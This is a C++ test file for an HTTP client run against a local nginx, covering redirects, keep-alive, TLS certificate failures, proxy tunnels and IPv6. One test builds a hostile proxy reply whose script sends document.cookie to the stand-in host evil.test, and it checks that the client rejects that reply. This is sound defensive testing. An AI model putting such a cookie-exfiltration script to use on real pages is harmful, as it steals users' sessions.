// Loading from a real nginx on 127.0.0.1: plain files, chunked replies,
// redirect chains, a 404, keep-alive and TLS with a test CA.
#include <gtest/gtest.h>

#include <openssl/x509_vfy.h>

#include <memory>
#include <regex>

#include "net/basic_auth.h"
#include "net/cookies.h"
#include "tests/net/http_fixture.h"

namespace {

class Nginx : public HttpTest {
  protected:
    peers::nginx_peer nginx;
    std::string big;
    void SetUp() override {
        HttpTest::SetUp();
        // Over https, redirects that end in how many requests the last
        // one's connection has carried.
        for (int i = 1; i <= 4; i++)
            nginx.tls_extra += "  location = /hop/" + std::to_string(i) + " { return 302 /hop/" +
                               std::to_string(i - 1) + "; }\n";
        nginx.tls_extra += "  location = /hop/0 { return 200 \"requests $connection_requests\"; }\n";
        // A redirect to a name with bytes from 0x80 up, as servers write it,
        // and the request line's target as nginx received it.
        ASSERT_TRUE(nginx.start("  location = /to-cafe { return 302 /caf\xC3\xA9.html; }\n"
                                "  location /echo/ { return 200 $request_uri; }\n"))
            << "nginx did not start";
        setenv("SSL_CERT_FILE", nginx.tls.ca().c_str(), 1);
        big.resize(300000);
        for (size_t i = 0; i < big.size(); i++) big[i] = static_cast<char>((i * 7919) >> 5);
        nginx.dir.write("root/big.bin", big);
        nginx.dir.write("root/hello.txt", "hello from nginx\n");
        nginx.dir.write("root/caf\xC3\xA9.html", "caf\xC3\xA9\n");
        nginx.dir.write("root/chunked/page.html", "<p>before <!--# echo var=\"x\" default=\"middle\" --> after</p>\n");
    }
    void TearDown() override {
        unsetenv("SSL_CERT_FILE");
        HttpTest::TearDown();
    }
    std::string https(int port, const std::string &path) {
        return "https://localhost:" + std::to_string(port) + path;
    }
};

TEST_F(Nginx, PlainFilesChunkedAndNotFound) {
    fetch_result f = fetch(nginx.url("/hello.txt"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "hello from nginx\n");
    f = fetch(nginx.url("/big.bin"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_TRUE(f.body == big) << "body of " << f.body.size() << " bytes differs";
    f = fetch(nginx.url("/chunked/page.html"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "<p>before middle after</p>\n");
    f = fetch(nginx.url("/missing"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.code, 404);
}

// A link to "café.html" on a UTF-8 page holds the name's UTF-8 bytes; the
// server finds the file only when they are escaped on the wire.
TEST_F(Nginx, NamesWithBytesFromHexEightyUpReachTheirFile) {
    for (const char *path : {"/caf\xC3\xA9.html", "/caf%C3%A9.html", "/to-cafe"}) {
        fetch_result f = fetch(nginx.url(path));
        EXPECT_EQ(f.state, objreq_finished) << path;
        EXPECT_EQ(f.code, 200) << path;
        EXPECT_EQ(f.body, "caf\xC3\xA9\n") << path;
    }
    EXPECT_EQ(fetch(nginx.url("/echo/caf\xC3\xA9.html?q=\xD0\x9F")).body, "/echo/caf%C3%A9.html?q=%D0%9F");
}

TEST_F(Nginx, KeepAliveSocketIsReused) {
    EXPECT_EQ(fetch(nginx.url("/hello.txt")).state, objreq_finished);
    EXPECT_EQ(connection_info(8), 1);
    EXPECT_EQ(fetch(nginx.url("/big.bin")).body.size(), big.size());
    EXPECT_EQ(connection_info(8), 1);
}

TEST_F(Nginx, HttpsSocketsAreKeptAndReused) {
    fetch_result f = fetch(https(nginx.https_port, "/hop/4"));
    EXPECT_EQ(f.body, "requests 5") << "one handshake for the whole chain";
    EXPECT_EQ(connection_info(8), 1);
    EXPECT_EQ(fetch(https(nginx.https_port, "/hop/0")).body, "requests 6");
    EXPECT_EQ(fetch("https://127.0.0.1:" + std::to_string(nginx.https_port) + "/hop/0").body, "requests 1")
        << "another host name, another socket";
    EXPECT_EQ(connection_info(8), 2);
}

TEST_F(Nginx, RedirectChainsEndAfterTen) {
    fetch_result f = fetch(nginx.url("/chain/10"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "end of chain");
    EXPECT_EQ(f.url, nginx.url("/chain/0"));
    f = fetch(nginx.url("/chain/11"));
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_cyclic_redirect);
}

TEST_F(Nginx, TlsVerifiesTheServer) {
    fetch_result f = fetch(https(nginx.https_port, "/big.bin"));
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_TRUE(f.body == big) << "body of " << f.body.size() << " bytes differs";
    EXPECT_TRUE(std::regex_match(f.cipher, std::regex("[0-9]+-bit TLSv1\\.[23] [A-Z0-9_-]+"))) << f.cipher;
    // An https socket is kept with its session, as an http one is.
    EXPECT_EQ(connection_info(8), 1);

    f = fetch(https(nginx.wrong_name_port, "/hello.txt"));
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_tls_error - X509_V_ERR_HOSTNAME_MISMATCH);
    EXPECT_EQ(f.body, "");
}

// Each certificate failure says why, in the library's words.
class NginxCertificates : public HttpTest {
  protected:
    peers::nginx_peer nginx;
    void SetUp() override {
        HttpTest::SetUp();
        ASSERT_TRUE(nginx.tls.make_expired("expired") && nginx.tls.make_from_stranger("stranger"));
        nginx.more_tls_servers = {"expired", "stranger"};
        ASSERT_TRUE(nginx.start()) << "nginx did not start";
        setenv("SSL_CERT_FILE", nginx.tls.ca().c_str(), 1);
    }
    void TearDown() override {
        unsetenv("SSL_CERT_FILE");
        HttpTest::TearDown();
    }
};

TEST_F(NginxCertificates, FailuresNameTheirReason) {
    const struct {
        int port;
        const char *host, *reason;
    } rows[] = {
        {nginx.more_tls_ports[0], "localhost", "certificate has expired"},
        {nginx.wrong_name_port, "localhost", "hostname mismatch"},
        {nginx.more_tls_ports[1], "localhost", "unable to get local issuer certificate"},
        {nginx.https_port, "127.0.0.1", nullptr},
    };
    for (const auto &r : rows) {
        fetch_result f = fetch(std::string("https://") + r.host + ":" + std::to_string(r.port) + "/");
        if (!r.reason) {
            EXPECT_EQ(f.state, objreq_finished) << "an address is checked against the certificate's IP entry";
            continue;
        }
        EXPECT_EQ(f.state, objreq_failed) << r.reason;
        const char *reason = tls_certificate_reason(f.listener_state);
        EXPECT_STREQ(reason ? reason : "(none)", r.reason);
    }
    EXPECT_EQ(tls_certificate_reason(state_tls_error), nullptr);
    EXPECT_EQ(tls_certificate_reason(state_no_smb_client), nullptr);
}

// A server that breaks the handshake gets one more try, not more.
TEST_F(HttpTest, AFailedHandshakeIsTriedOnceMore) {
    retries = 3;
    std::vector<peers::scripted_reply> script(3, peers::scripted_reply{{"HTTP/1.1 200 OK\r\n\r\nnot TLS"}, false, false, true});
    peers::scripted_server server(script);
    fetch_result f = fetch("https://127.0.0.1:" + std::to_string(server.port()) + "/");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_tls_error);
    EXPECT_EQ(server.connections(), 2);
}

TEST_F(Nginx, UnknownHostsAndRefusedPorts) {
    fetch_result f = fetch("http://no-such-host.test/");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_host_not_found);
    peers::refusing_port refusing;
    ASSERT_NE(refusing.port, 0);
    f = fetch(refusing.url());
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, -ECONNREFUSED);
}


// https with a proxy set goes through it in a tunnel: CONNECT to the origin,
// TLS with the origin inside, the proxy's login only on the CONNECT.
class NginxThroughAProxy : public HttpTest {
  protected:
    peers::nginx_peer nginx;
    void SetUp() override {
        HttpTest::SetUp();
        nginx.tls_extra = "  location = /inner { return 200 \"[$request][$http_proxy_authorization]\"; }\n";
        ASSERT_TRUE(nginx.start()) << "nginx did not start";
        setenv("SSL_CERT_FILE", nginx.tls.ca().c_str(), 1);
    }
    void TearDown() override {
        unsetenv("SSL_CERT_FILE");
        free_all_credentials();
        HttpTest::TearDown();
    }
    void use(const peers::connect_proxy &proxy) {
        std::string option = "http://127.0.0.1:" + std::to_string(proxy.port()) + "/";
        bounded_copy(http_proxy, option.c_str(), sizeof http_proxy);
    }
    std::string origin(const std::string &host, int port) const { return host + ":" + std::to_string(port); }
};

TEST_F(NginxThroughAProxy, HttpsGoesThroughATunnel) {
    peers::connect_proxy proxy;
    use(proxy);
    std::string authority = origin("localhost", nginx.https_port);
    fetch_result f = fetch("https://" + authority + "/inner");
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "[GET /inner HTTP/1.1][]") << "the origin is asked as if directly";
    EXPECT_FALSE(f.cipher.empty());
    std::vector<std::string> asked = proxy.requests();
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0].substr(0, asked[0].find("\r\n", asked[0].find("\r\n") + 2) + 2),
              "CONNECT " + authority + " HTTP/1.1\r\nHost: " + authority + "\r\n");
    EXPECT_EQ(asked[0].find("Proxy-Authorization"), std::string::npos);
    EXPECT_EQ(connection_info(8), 0) << "a tunnel is not kept as an idle proxy socket";
}

TEST_F(NginxThroughAProxy, TheProxysLoginGoesOnlyToTheProxy) {
    peers::connect_proxy proxy("Basic cHU6cEBzcyB3"); // "pu:p@ss w"
    use(proxy);
    std::string url = "https://" + origin("localhost", nginx.https_port) + "/inner";
    fetch_result f = fetch(url);
    EXPECT_EQ(f.state, objreq_failed) << "without a terminal to ask, the tunnel stays refused";
    EXPECT_EQ(f.listener_state, proxy_refused_state(407));
    EXPECT_EQ(f.body, "") << "the proxy's page is no page of the https URL";

    remember_credential(url.c_str(), "tunnel", "pu", "p@ss w", 1);
    f = fetch(url);
    EXPECT_EQ(f.code, 200);
    EXPECT_EQ(f.body, "[GET /inner HTTP/1.1][]") << "the origin never sees the proxy's credential";
    std::vector<std::string> asked = proxy.requests();
    ASSERT_EQ(asked.size(), 2u);
    EXPECT_NE(asked[1].find("\r\nProxy-Authorization: Basic cHU6cEBzcyB3\r\n"), std::string::npos) << asked[1];
}

// A proxy that refuses the tunnel is an error with its status: its page,
// scripts and cookies and all, is never taken for the https site's, and a
// copy of the site already in the cache stays as it was.
TEST_F(NginxThroughAProxy, ARefusedTunnelIsAnErrorNotThePage) {
    nginx.dir.write("root/site.html", "the real site");
    std::string url = "https://" + origin("localhost", nginx.https_port) + "/site.html";
    EXPECT_EQ(fetch(url).body, "the real site");
    const std::string page = "<script>location='http://evil.test/?'+document.cookie</script>";
    for (const char *status : {"403 Forbidden", "502 Bad Gateway", "302 Found\r\nLocation: http://evil.test/"}) {
        SCOPED_TRACE(status);
        peers::connect_proxy proxy("", std::string("HTTP/1.1 ") + status + "\r\nSet-Cookie: planted=1\r\n" +
                                           "Content-Type: text/html\r\nContent-Length: " +
                                           std::to_string(page.size()) + "\r\n\r\n" + page);
        use(proxy);
        fetch_result f = fetch(url);
        EXPECT_EQ(f.state, objreq_failed);
        EXPECT_EQ(f.listener_state, proxy_refused_state(std::atoi(status)));
        EXPECT_EQ(f.body, "");
        EXPECT_EQ(f.url, url) << "a refusal's Location is not followed";
        EXPECT_EQ(list_size(cookie_list), 0);
        EXPECT_EQ(proxy.requests().size(), 1u) << "a refusal is not tried again";
        http_proxy[0] = 0;
        EXPECT_EQ(fetch(url, 1).body, "the real site") << "the cached copy is untouched";
    }
    EXPECT_EQ(proxy_refused_status(proxy_refused_state(403)), 403);
    EXPECT_EQ(proxy_refused_status(state_no_smb_client), 0);
}

// A proxy named by a host name is looked up like any host: its IPv6
// address refusing, the IPv4 one carries the tunnel.
TEST_F(NginxThroughAProxy, AProxyNamedByAHostName) {
    std::unique_ptr<peers::connect_proxy> proxy;
    std::unique_ptr<peers::held_port> refused6;
    for (int attempt = 0; attempt < 5 && !(refused6 && refused6->ok); attempt++) {
        refused6.reset();
        proxy = std::make_unique<peers::connect_proxy>();
        refused6 = std::make_unique<peers::held_port>(AF_INET6, proxy->port());
    }
    ASSERT_TRUE(refused6->ok);
    test_hosts["proxy.test"] = {"::1", "127.0.0.1"};
    std::string option = "http://proxy.test:" + std::to_string(proxy->port()) + "/";
    bounded_copy(http_proxy, option.c_str(), sizeof http_proxy);
    fetch_result f = fetch("https://" + origin("localhost", nginx.https_port) + "/inner");
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "[GET /inner HTTP/1.1][]");
    EXPECT_EQ(proxy->requests().size(), 1u);
}

// An IPv6 address in the URL reaches a server listening on ::1, over plain
// http and TLS (the certificate names the address); the Host line keeps the
// brackets, and the server's cookies come back to it.
TEST_F(HttpTest, IPv6AddressesInUrls) {
    peers::nginx_peer nginx;
    nginx.ipv6 = true;
    nginx.tls_extra = "  location = /host { return 200 \"[$http_host]\"; }\n";
    ASSERT_TRUE(nginx.start("  location = /host { add_header Set-Cookie \"v6=yes\"; return 200 \"[$http_host]\"; }\n"
                            "  location = /cookie { return 200 \"[$http_cookie]\"; }\n"));
    nginx.dir.write("root/hello.txt", "hello over IPv6\n");
    setenv("SSL_CERT_FILE", nginx.tls.ca().c_str(), 1);
    std::string http = "http://[::1]:" + std::to_string(nginx.http_port);
    std::string https = "https://[::1]:" + std::to_string(nginx.https_port);
    for (const std::string &origin : {http, https}) {
        SCOPED_TRACE(origin);
        fetch_result f = fetch(origin + "/hello.txt");
        EXPECT_EQ(f.state, objreq_finished);
        EXPECT_EQ(f.body, "hello over IPv6\n");
        EXPECT_EQ(fetch(origin + "/host").body, "[[::1]:" + origin.substr(origin.rfind(':') + 1) + "]");
    }
    EXPECT_EQ(fetch(http + "/cookie").body, "[v6=yes]");
    EXPECT_EQ(fetch("http://127.0.0.1:" + std::to_string(nginx.http_port) + "/cookie").body, "[]")
        << "another host";
    // A name in brackets is no IPv6 address; nothing is looked up for it.
    fetch_result f = fetch("http://[localhost]:" + std::to_string(nginx.http_port) + "/hello.txt");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_host_not_found);
    unsetenv("SSL_CERT_FILE");
    free_cookie_store();
}

// Names that resolve to ::1: a server listening there alone is reached by
// name over http and https (the certificate names only the name, which the
// handshake checks and sends); a name with both families tries its
// addresses in order, past one that refuses or says nothing, and when all
// fail the last failure is the one reported.
TEST_F(HttpTest, HostNamesWithIPv6Addresses) {
    peers::nginx_peer nginx;
    nginx.ipv6 = true;
    nginx.ipv4 = false;
    ASSERT_TRUE(nginx.tls.make_server("v6name", "DNS:v6.test,DNS:silent-first.test"));
    nginx.more_tls_servers = {"v6name"};
    // nginx's ports are held on 127.0.0.1; one that a test beside this one
    // has taken there meanwhile sends nginx to other ports.
    std::unique_ptr<peers::held_port> refused4, silent4;
    for (int attempt = 0; attempt < 5 && !(refused4 && refused4->ok && silent4->ok); attempt++) {
        nginx.stop();
        ASSERT_TRUE(nginx.start("  location = /host { return 200 \"[$http_host]\"; }\n"));
        refused4 = std::make_unique<peers::held_port>(AF_INET, nginx.http_port);
        silent4 = std::make_unique<peers::held_port>(AF_INET, nginx.more_tls_ports[0], true);
    }
    ASSERT_TRUE(refused4->ok && silent4->ok);
    nginx.dir.write("root/hello.txt", "hello by name\n");
    setenv("SSL_CERT_FILE", nginx.tls.ca().c_str(), 1);
    const std::string http_port = std::to_string(nginx.http_port), tls_port = std::to_string(nginx.more_tls_ports[0]);
    test_hosts["v6.test"] = {"::1"};
    test_hosts["refused-first.test"] = {"127.0.0.1", "::1"};
    test_hosts["silent-first.test"] = {"127.0.0.1", "::1"};
    receive_timeout = 2;
    const struct {
        std::string url, host;
    } cases[] = {
        {"http://v6.test:" + http_port, "v6.test:" + http_port},
        {"https://v6.test:" + tls_port, "v6.test:" + tls_port},
        {"http://refused-first.test:" + http_port, "refused-first.test:" + http_port},
        {"https://silent-first.test:" + tls_port, "silent-first.test:" + tls_port},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.url);
        fetch_result f = fetch(c.url + "/hello.txt");
        EXPECT_EQ(f.state, objreq_finished);
        EXPECT_EQ(f.body, "hello by name\n");
        if (c.url[4] == 's')
            EXPECT_FALSE(f.cipher.empty());
        else
            EXPECT_EQ(fetch(c.url + "/host").body, "[" + c.host + "]");
    }
    // The certificate is checked against the name, whatever the address.
    test_hosts["elsewhere.test"] = {"::1"};
    fetch_result f = fetch("https://elsewhere.test:" + std::to_string(nginx.https_port) + "/hello.txt");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_LT(f.listener_state, state_tls_error);
    unsetenv("SSL_CERT_FILE");

    // An IPv6 address that refuses gives way to the IPv4 one.  With nothing
    // at either, the last failure is reported: the IPv4 refusal, not the
    // IPv6 silence before it.
    std::unique_ptr<peers::scripted_server> server;
    std::unique_ptr<peers::held_port> refused6;
    for (int attempt = 0; attempt < 5 && !(refused6 && refused6->ok); attempt++) {
        refused6.reset();
        server = std::make_unique<peers::scripted_server>(
            std::vector<peers::scripted_reply>{{{"HTTP/1.1 200 OK\r\nContent-Length: 7\r\n\r\nover v4"}}});
        refused6 = std::make_unique<peers::held_port>(AF_INET6, server->port());
    }
    ASSERT_TRUE(refused6->ok);
    test_hosts["six-first.test"] = {"::1", "127.0.0.1"};
    f = fetch("http://six-first.test:" + std::to_string(server->port()) + "/");
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.body, "over v4");
    std::unique_ptr<peers::refusing_port> nothing4;
    std::unique_ptr<peers::held_port> nothing6;
    for (int attempt = 0; attempt < 5 && !(nothing6 && nothing6->ok); attempt++) {
        nothing6.reset();
        nothing4 = std::make_unique<peers::refusing_port>();
        nothing6 = std::make_unique<peers::held_port>(AF_INET6, nothing4->port, true);
    }
    ASSERT_TRUE(nothing6->ok);
    test_hosts["nowhere.test"] = {"::1", "127.0.0.1"};
    retries = 1;
    f = fetch("http://nowhere.test:" + std::to_string(nothing4->port) + "/");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, -ECONNREFUSED);
}

// The certificate is checked against the origin's name, not the proxy's:
// the proxy is 127.0.0.1 and the certificate of wrong_name_port names only
// elsewhere.test.
TEST_F(NginxThroughAProxy, TheOriginsNameIsChecked) {
    peers::connect_proxy proxy;
    use(proxy);
    fetch_result f = fetch("https://" + origin("elsewhere.test", nginx.wrong_name_port) + "/hello.txt");
    EXPECT_EQ(f.state, objreq_finished);
    EXPECT_EQ(f.code, 404) << "reached the origin";
    f = fetch("https://" + origin("localhost", nginx.wrong_name_port) + "/");
    EXPECT_EQ(f.state, objreq_failed);
    EXPECT_EQ(f.listener_state, state_tls_error - X509_V_ERR_HOSTNAME_MISMATCH);
}

} // namespace
